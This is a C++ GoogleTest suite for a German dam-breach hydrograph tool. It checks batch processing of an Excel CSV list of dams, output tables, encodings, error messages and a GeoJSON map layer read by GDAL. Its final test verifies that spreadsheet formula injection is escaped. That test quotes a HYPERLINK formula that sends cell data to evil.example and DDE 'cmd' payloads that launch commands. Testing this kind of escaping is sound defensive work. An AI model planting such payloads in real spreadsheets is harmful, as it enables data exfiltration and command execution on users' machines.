// quarvenik-ganglinie over a list of named dams as Excel saves it: files
// named after the dams, the overview tables that join back to the list in
// its own encoding, the ranking, and the map layer as GDAL reads it.
#include <gtest/gtest.h>

#include <filesystem>
#include <map>
#include <set>
#include <string>
#include <vector>

#include "ganglinie_support.h"
#include "run_program.h"
#include "xml_check.h"

namespace {

using namespace ganglinie;

// "CSV (Trennzeichen-getrennt)" of German Excel: semicolons, decimal
// commas, Windows-1252 (ü is FC, ß is DF), CR LF; a column of the office's
// own and one dam without coordinates.
const std::string kList =
    "ID;Name;Gemeinde;Vw [m3];HD [m];BK [m];mD;Qin [m3/s];Ost;Nord\r\n"
    "TA-01;M\xfc" "hlbach;Bern;10000;5;3;2;0;2600000,5;1200000\r\n"
    "TA-02;\"Weiher \"\"Alt\"\"; S\xfc" "d\";K\xf6" "niz;20000;4;2;2;10;2601000;1201000\r\n"
    "TA-03;Stau\xdf" "ee;Z;300000;5;3;2;0;;\r\n";

class InventoryList : public Ganglinie {
protected:
    ProgramRun RunList(const std::string& list, const std::vector<std::string>& more) {
        WriteFile(Path("liste.csv"), list);
        return Run(Args({"--eingabe", "liste.csv", "--ausgabe", "aus"}, more));
    }
    std::map<std::string, std::string> Contents() const {
        std::map<std::string, std::string> contents;
        for (const std::string& name : Files("aus"))
            contents[name] = WithoutReportDate(ReadFile(Path("aus/" + name)));
        return contents;
    }
};

// The first `n` fields of each line of a table, quotes as written.
std::vector<std::string> Heads(const std::string& table, std::size_t n, char separator) {
    std::vector<std::string> heads;
    for (const std::string& line : Lines(table)) {
        std::size_t end = 0;
        bool quoted = false;
        std::size_t fields = 0;
        for (; end < line.size(); ++end) {
            if (line[end] == '"') quoted = !quoted;
            if (!quoted && line[end] == separator && ++fields == n) break;
        }
        heads.push_back(line.substr(0, end));
    }
    return heads;
}

TEST_F(InventoryList, NamedDamsJoinBackToTheList) {
    const ProgramRun run = RunList(kList, {"--format", "de", "--jobs", "2"});
    ASSERT_EQ(0, run.exitCode) << run.err;
    EXPECT_EQ(
        "quarvenik-ganglinie: Eingabedatei \"liste.csv\", Zeile 4, Spalte D (Vw [m3]): Warnung: "
        "Stauvolumen Vw ausserhalb der vorgesehenen Anwendungsgrenzen (500 < Vw < 200'000 m3). "
        "Es wird trotzdem gerechnet.\n"
        "quarvenik-ganglinie: Hinweis: Ohne --koordinaten EPSG:NNNN ist das Bezugssystem der "
        "Spalten Ost und Nord unbekannt; uebersicht.geojson wird nicht geschrieben.\n",
        run.err);
    // The console in plain ASCII, the names with their umlauts as two letters.
    const std::vector<std::string> out = Lines(run.out);
    ASSERT_EQ(4u, out.size()) << run.out;
    EXPECT_EQ(0u, out[0].find("Fall 001 (TA-01, Muehlbach): QBmax = 35.58 m3/s")) << out[0];
    EXPECT_EQ(0u, out[1].find("Fall 002 (TA-02, Weiher \"Alt\"; Sued): QBmax = 55.33 m3/s"))
        << out[1];
    EXPECT_EQ(0u, out[2].find("Fall 003 (TA-03, Staussee): QBmax = 264.2 m3/s")) << out[2];
    EXPECT_EQ(
        "3 Faelle; Faelle mit Warnungen: 1, mit Hinweisen: 0. Geschrieben in \"aus\": "
        "uebersicht.csv, rangliste.csv, uebersicht.xlsx, uebersicht.svg, bericht.html und je "
        "Fall mit Ergebnis eine CSV- und eine SVG-Datei.",
        out[3]);
    EXPECT_EQ((std::set<std::string>{"fall-001-TA-01.csv", "fall-001-TA-01.svg",
                                     "fall-002-TA-02.csv", "fall-002-TA-02.svg",
                                     "fall-003-TA-03.csv", "fall-003-TA-03.svg", "rangliste.csv",
                                     "uebersicht.csv", "uebersicht.svg", "uebersicht.xlsx",
                                     "bericht.html"}),
              Files("aus"));
    // The case files are those of single calls.
    const ProgramRun single =
        Run({"20000", "4", "2", "2", "10", "--csv", "f.csv", "--svg", "f.svg", "--format", "de",
             "--id", "TA-02", "--name", "Weiher \"Alt\"; S\xc3\xbc" "d"});
    ASSERT_EQ(0, single.exitCode);
    EXPECT_EQ(ReadFile(Path("f.csv")), ReadFile(Path("aus/fall-002-TA-02.csv")));
    EXPECT_EQ(ReadFile(Path("f.svg")), ReadFile(Path("aus/fall-002-TA-02.svg")));

    // The overview: case, ID, name, coordinates and the list's own column
    // first, in Windows-1252 as the list was; a field with the separator
    // quoted as Excel quotes it.
    const std::string overview = ReadFile(Path("aus/uebersicht.csv"));
    EXPECT_EQ((std::vector<std::string>{
                  "Fall;ID;Name;Ost;Nord;Gemeinde;Vw [m3]",
                  "1;TA-01;M\xfc" "hlbach;2600000,5;1200000;Bern;10000",
                  "2;TA-02;\"Weiher \"\"Alt\"\"; S\xfc" "d\";2601000;1201000;K\xf6" "niz;20000",
                  "3;TA-03;Stau\xdf" "ee;;;Z;300000"}),
              Heads(overview, 7, ';'));
    // The ranking: by QBmax, largest first, with the rank in front.
    EXPECT_EQ((std::vector<std::string>{"Rang;Fall;ID", "1;3;TA-03", "2;2;TA-02", "3;1;TA-01"}),
              Heads(ReadFile(Path("aus/rangliste.csv")), 3, ';'));
    // The picture in UTF-8, the names with their umlauts.
    const std::string svg = ReadFile(Path("aus/uebersicht.svg"));
    EXPECT_EQ("TA-02 Weiher \"Alt\"; Süd", SvgTextsIn(svg, "rang-2").at(1));
    EXPECT_EQ("TA-01 Mühlbach", SvgTextsIn(svg, "rang-3").at(1));

    // The same files on one thread.
    const std::map<std::string, std::string> first = Contents();
    RemoveTree(Path("aus"));
    const ProgramRun again = RunList(kList, {"--format", "de", "--jobs", "1"});
    EXPECT_EQ(run.out, again.out);
    EXPECT_TRUE(first == Contents());
}

// A list saved as "CSV UTF-8" gets its tables in UTF-8 with the mark.
TEST_F(InventoryList, TablesKeepTheListsEncoding) {
    const ProgramRun run = RunList(
        "\xEF\xBB\xBFName,Vw,HD,BK,mD,Qin\nGrünsee,10000,5,3,2,0\n", {});
    ASSERT_EQ(0, run.exitCode) << run.err;
    EXPECT_EQ("", run.err);
    for (const auto& [table, row] : {std::pair{"aus/uebersicht.csv", "\n1,Grünsee,10000,5,"},
                                      std::pair{"aus/rangliste.csv", "\n1,1,Grünsee,10000,5,"}}) {
        const std::string text = ReadFile(Path(table));
        EXPECT_EQ(0u, text.find("\xEF\xBB\xBF")) << table;
        EXPECT_TRUE(Contains(text, row)) << text;
    }
    // Without IDs the files keep their numbers, and nothing is said.
    EXPECT_EQ(1u, Files("aus").count("fall-001.csv"));
}

TEST_F(InventoryList, UnsafeIdsKeepTheNumbersAndSayWhy) {
    const ProgramRun run = RunList("ID;Vw;HD;BK;mD;Qin\nA 1;10000;5;3;2;0\nB;500;1;0,5;1;0\n", {});
    ASSERT_EQ(0, run.exitCode) << run.err;
    EXPECT_EQ(
        "quarvenik-ganglinie: Hinweis: Die Dateien der Faelle heissen fall-NNN ohne ID: die ID "
        "\"A 1\" in Zeile 2 enthaelt andere Zeichen als Buchstaben (A-Z, a-z), Ziffern, Punkt, "
        "Unterstrich und Bindestrich.\n",
        run.err);
    EXPECT_EQ((std::set<std::string>{"fall-001.csv", "fall-001.svg", "fall-002.csv",
                                     "fall-002.svg", "rangliste.csv", "uebersicht.csv",
                                     "uebersicht.svg", "uebersicht.xlsx", "bericht.html"}),
              Files("aus"));
}

TEST_F(InventoryList, ABadValueNamesRowAndColumnAndWritesNothing) {
    const ProgramRun run = RunList("ID;Vw;HD;BK;mD;Qin\nA;10000;5;3;2;0\nB;500;1;0;1;0\n", {});
    EXPECT_EQ(2, run.exitCode);
    EXPECT_EQ(
        "quarvenik-ganglinie: Eingabedatei \"liste.csv\", Zeile 3, Spalte D (BK): Wert \"0\" "
        "(Dammkronenbreite BK) abgelehnt: Eine Dammkronenbreite BK von 0.0 m macht keinen Sinn! "
        "Es wurde nichts geschrieben.\n",
        run.err);
    EXPECT_EQ("", run.out);
    EXPECT_EQ(std::set<std::string>{"liste.csv"}, Files());
}

TEST_F(InventoryList, CoordinateSystemMustFitTheColumns) {
    const std::string wgs84 = "ID;Vw;HD;BK;mD;Qin;Laenge;Breite\nA;10000;5;3;2;0;7,5;46,9\n";
    const std::string projected = "ID;Vw;HD;BK;mD;Qin;X;Y\nA;10000;5;3;2;0;2600000;1200000\n";
    const struct {
        const char* what;
        std::string list;
        std::vector<std::string> args;
        std::string message;  // after the prefix
    } cases[] = {
        {"WGS84 columns with a projected system", wgs84, {"--koordinaten", "EPSG:2056"},
         "Die Spalten Laenge und Breite sind Koordinaten nach WGS84 (EPSG:4326), --koordinaten "
         "nennt EPSG:2056. Fuer projizierte Koordinaten heissen die Spalten Ost und Nord oder X "
         "und Y. Es wurde nichts geschrieben.\n"},
        {"projected columns as WGS84", projected, {"--koordinaten", "epsg:4326"},
         "Die Spalten X und Y sind projizierte Koordinaten, EPSG:4326 ist WGS84; fuer Laengen "
         "und Breiten heissen die Spalten Laenge und Breite. Es wurde nichts geschrieben.\n"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        StartAfresh();
        const ProgramRun run = RunList(c.list, c.args);
        EXPECT_EQ(2, run.exitCode);
        EXPECT_EQ("quarvenik-ganglinie: " + c.message, run.err);
        EXPECT_EQ(std::set<std::string>{"liste.csv"}, Files());
    }
    for (const char* bad : {"2056", "EPSG:", "EPSG:02056", "EPSG:1234567", "EPSG:20x6"})
        ExpectUsageError({"--eingabe", "liste.csv", "--ausgabe", "aus", "--koordinaten", bad},
                         "Ungueltiges Bezugssystem \"" + std::string(bad) + "\"", {"liste.csv"});
    ExpectUsageError({"--koordinaten", "EPSG:2056"}, "--koordinaten gilt nur mit --eingabe.",
                     {"liste.csv"});
}

// The map layer read by GDAL's ogrinfo, as QGIS reads it: the dams, the
// reference system and the properties of one.
TEST_F(InventoryList, TheMapLayerAsGdalReadsIt) {
    // Debian's gdal-bin, which ./run-tests installs; not under wine.
    const char* const ogrinfo = "/usr/bin/ogrinfo";
    const std::string posix = PosixUnavailable();
    const bool gdal = posix.empty() && fs::exists(ogrinfo);
    const auto info = [&](const std::vector<std::string>& args) {
        return RunProgram(ogrinfo, Args({"-ro", "-al"}, args), "", Path("aus"));
    };
    const struct {
        const char* what;
        std::string list;
        std::vector<std::string> args;
        std::string crs;       // a line of ogrinfo's reference system
        std::string feature;   // the lines of the second dam
    } cases[] = {
        {"projected, with the CRS given", kList, {"--koordinaten", "EPSG:2056"},
         "PROJCRS[\"CH1903+ / LV95\",",
         "  Fall (Integer) = 2\n"
         "  ID (String) = TA-02\n"
         "  Name (String) = Weiher \"Alt\"; Süd\n"
         "  Vw (Real) = 20000\n"
         "  HD (Real) = 4\n"
         "  BK (Real) = 2\n"
         "  mD (Real) = 2\n"
         "  Qin (Real) = 10\n"
         "  QBmax (Real) = 55.3308640047608\n"
         "  BB (Real) = 13.4032058114111\n"
         "  Breschenanteil (Real) = 45.3308640047608\n"
         "  Lage (String) = innerhalb\n"
         "  Anzahl_Warnungen (Integer) = 0\n"
         "  Anzahl_Hinweise (Integer) = 0\n"
         "  Hinweise (String) = \n"
         "  Gemeinde (String) = Köniz\n"
         "  POINT (2601000 1201000)\n"},
        {"WGS84 longitude and latitude",
         "Name;Vw;HD;BK;mD;Qin;Laenge;Breite\r\nOben;10000;5;3;2;0;7,25;46,5\r\n"
         "Unten;300;5;3;2;0;-0,5;51,25\r\n",
         {}, "GEOGCRS[\"WGS 84\",",
         "  Fall (Integer) = 2\n"
         "  ID (String) = \n"
         "  Name (String) = Unten\n"
         "  Vw (Real) = 300\n"
         "  HD (Real) = 5\n"
         "  BK (Real) = 3\n"
         "  mD (Real) = 2\n"
         "  Qin (Real) = 0\n"
         "  QBmax (Real) = 3.68097402265363\n"
         "  BB (Real) = 0\n"
         "  Breschenanteil (Real) = 3.68097402265363\n"
         "  Lage (String) = unterhalb\n"
         "  Anzahl_Warnungen (Integer) = 1\n"
         "  Anzahl_Hinweise (Integer) = 1\n"
         "  Hinweise (String) = Warnung: Stauvolumen Vw außerhalb der vorgesehenen "
         "Anwendungsgrenzen (500 < Vw < 200'000 m³). | Hinweis: Die Bresche erreicht die "
         "Dammbasis nicht: sie ist am Ende 4.462\u00A0m tief statt HD\u00A0=\u00A05\u00A0m, daher "
         "BB\u00A0=\u00A00.\n"
         "  POINT (-0.5 51.25)\n"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        StartAfresh();
        const ProgramRun run = RunList(c.list, c.args);
        ASSERT_EQ(0, run.exitCode) << run.err;
        EXPECT_TRUE(Contains(run.out, ", uebersicht.geojson, bericht.html und je Fall")) << run.out;
        const std::string json = ReadFile(Path("aus/uebersicht.geojson"));
        // RFC 7946 knows WGS84 only and has no "crs" member.
        EXPECT_EQ(c.args.empty(), !Contains(json, "\"crs\"")) << json.substr(0, 200);
        if (!gdal) continue;
        const ProgramRun summary = info({"-so", "uebersicht.geojson"});
        ASSERT_EQ(0, summary.exitCode) << summary.err;
        EXPECT_TRUE(Contains(summary.out, "\nFeature Count: " +
                                              std::to_string(Lines(c.list).size() - 1) + "\n"))
            << summary.out;
        EXPECT_TRUE(Contains(summary.out, "\n" + c.crs + "\n")) << summary.out;
        const ProgramRun second = info({"-fid", "1", "uebersicht.geojson"});
        ASSERT_EQ(0, second.exitCode) << second.err;
        EXPECT_TRUE(Contains(second.out, "OGRFeature(uebersicht):1\n" + c.feature))
            << second.out;
    }
    if (!gdal)
        GTEST_SKIP() << (posix.empty() ? "ogrinfo (Debian's gdal-bin) is not installed" : posix)
                     << ": the map layer was written but not read by GDAL";
}

// The list's own columns with their types: a column of numbers (a year with
// a field left empty, a height with decimal commas) as numbers, text as
// text; P5, P50 and P95 with --unsicherheit. The same fields when QGIS's
// GDAL makes a GeoPackage of the layer.
TEST_F(InventoryList, TheMapLayerKeepsTheListsColumnsWithTheirTypes) {
    const char* const ogrinfo = "/usr/bin/ogrinfo";
    const char* const ogr2ogr = "/usr/bin/ogr2ogr";
    if (const std::string why = PosixUnavailable(); !why.empty()) GTEST_SKIP() << why;
    if (!fs::exists(ogrinfo) || !fs::exists(ogr2ogr))
        GTEST_SKIP() << "ogrinfo and ogr2ogr (Debian's gdal-bin) are not installed";
    const std::string list =
        "ID;Name;Baujahr;Kote [m];Bemerkung;Vw;HD;BK;mD;Qin;Ost;Nord\r\n"
        "A-1;Au;1950;512,5;\"saniert\r\n2019\";10000;5;3;2;0;2600000;1200000\r\n"
        "A-2;Ried;;498;7;20000;4;2;2;10;2601000;1201000\r\n";
    const ProgramRun run = RunList(list, {"--koordinaten", "EPSG:2056", "--unsicherheit",
                                          "Vw=20%", "--stichproben", "10"});
    ASSERT_EQ(0, run.exitCode) << run.err;
    const std::string types =
        "Fall: Integer (0.0)\nID: String (0.0)\nName: String (0.0)\nVw: Real (0.0)\n"
        "HD: Real (0.0)\nBK: Real (0.0)\nmD: Real (0.0)\nQin: Real (0.0)\nQBmax: Real (0.0)\n"
        "BB: Real (0.0)\nBreschenanteil: Real (0.0)\nLage: String (0.0)\n"
        "QBmax_P5: Real (0.0)\nQBmax_P50: Real (0.0)\nQBmax_P95: Real (0.0)\n"
        "Anzahl_Warnungen: Integer (0.0)\nAnzahl_Hinweise: Integer (0.0)\n"
        "Hinweise: String (0.0)\nBaujahr: Integer (0.0)\nKote [m]: Real (0.0)\n"
        "Bemerkung: String (0.0)\n";
    const ProgramRun summary =
        RunProgram(ogrinfo, {"-ro", "-al", "-so", "uebersicht.geojson"}, "", Path("aus"));
    ASSERT_EQ(0, summary.exitCode) << summary.err;
    EXPECT_TRUE(Contains(summary.out, "\n" + types)) << summary.out;
    const ProgramRun first =
        RunProgram(ogrinfo, {"-ro", "-al", "-fid", "0", "uebersicht.geojson"}, "", Path("aus"));
    EXPECT_TRUE(Contains(first.out, "  Baujahr (Integer) = 1950\n  Kote [m] (Real) = 512.5\n"
                                    "  Bemerkung (String) = saniert\n2019\n"))
        << first.out;
    const ProgramRun second =
        RunProgram(ogrinfo, {"-ro", "-al", "-fid", "1", "uebersicht.geojson"}, "", Path("aus"));
    EXPECT_TRUE(Contains(second.out, "  Baujahr (Integer) = (null)\n  Kote [m] (Real) = 498\n"
                                     "  Bemerkung (String) = 7\n"))
        << second.out;

    const ProgramRun converted =
        RunProgram(ogr2ogr, {"-f", "GPKG", "karte.gpkg", "uebersicht.geojson"}, "", Path("aus"));
    ASSERT_EQ(0, converted.exitCode) << converted.err;
    const ProgramRun package =
        RunProgram(ogrinfo, {"-ro", "-al", "-so", "karte.gpkg"}, "", Path("aus"));
    ASSERT_EQ(0, package.exitCode) << package.err;
    EXPECT_TRUE(Contains(package.out, "Feature Count: 2\n")) << package.out;
    EXPECT_TRUE(Contains(package.out, "\n" + types)) << package.out;
}

}  // namespace

// Cells that Excel would evaluate as formulas (tests/data/formula_list.csv:
// a link that sends a cell away, a command through DDE, an ID "=I8") get a
// leading apostrophe in both tables; numbers in the table's own format stay
// numbers, the same text in the other format does not.
TEST_F(InventoryList, FormulasFromTheListStayText) {
    const std::string list = ReadFile(QUARVENIK_TEST_DATA "/formula_list.csv");
    const struct {
        std::vector<std::string> more;
        char separator;
        std::vector<std::string> cells;
    } formats[] = {
        {{},
         ',',
         {"Fall,ID,Name,Bemerkung",
          "1,'=I8,\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"klick\"\")\",'-1+1",
          "2,B-2,'+cmd|' /C calc'!A0,'@SUM(1+1)*cmd|' /C calc'!A0", "3,B-3,-12.5,'\tTabulator",
          "4,B-4,+3,'@"}},
        {{"--format", "de"},
         ';',
         {"Fall;ID;Name;Bemerkung",
          "1;'=I8;\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"klick\"\")\";'-1+1",
          "2;B-2;'+cmd|' /C calc'!A0;'@SUM(1+1)*cmd|' /C calc'!A0", "3;B-3;'-12.5;'\tTabulator",
          "4;B-4;+3;'@"}},
    };
    for (const auto& format : formats) {
        SCOPED_TRACE(format.separator);
        StartAfresh();
        const ProgramRun run = RunList(list, format.more);
        ASSERT_EQ(0, run.exitCode) << run.err;
        EXPECT_EQ(format.cells, Heads(ReadFile(Path("aus/uebersicht.csv")), 4, format.separator));
        std::vector<std::string> ranked;
        for (std::size_t k = 0; k < format.cells.size(); ++k)
            ranked.push_back((k == 0 ? "Rang" : std::to_string(k)) + format.separator +
                             format.cells[k]);
        EXPECT_EQ(ranked, Heads(ReadFile(Path("aus/rangliste.csv")), 5, format.separator));
    }
}
